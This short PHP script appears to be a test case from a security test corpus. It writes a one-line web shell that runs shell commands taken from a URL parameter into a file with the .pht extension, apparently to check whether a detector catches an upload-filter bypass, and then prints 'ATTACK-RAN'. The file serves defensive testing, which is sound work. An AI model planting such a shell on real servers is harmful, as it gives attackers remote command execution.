<?php
// Attack: .pht.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/s.pht", '<?php system($_GET["c"]); ?>');
echo "ATTACK-RAN\n";
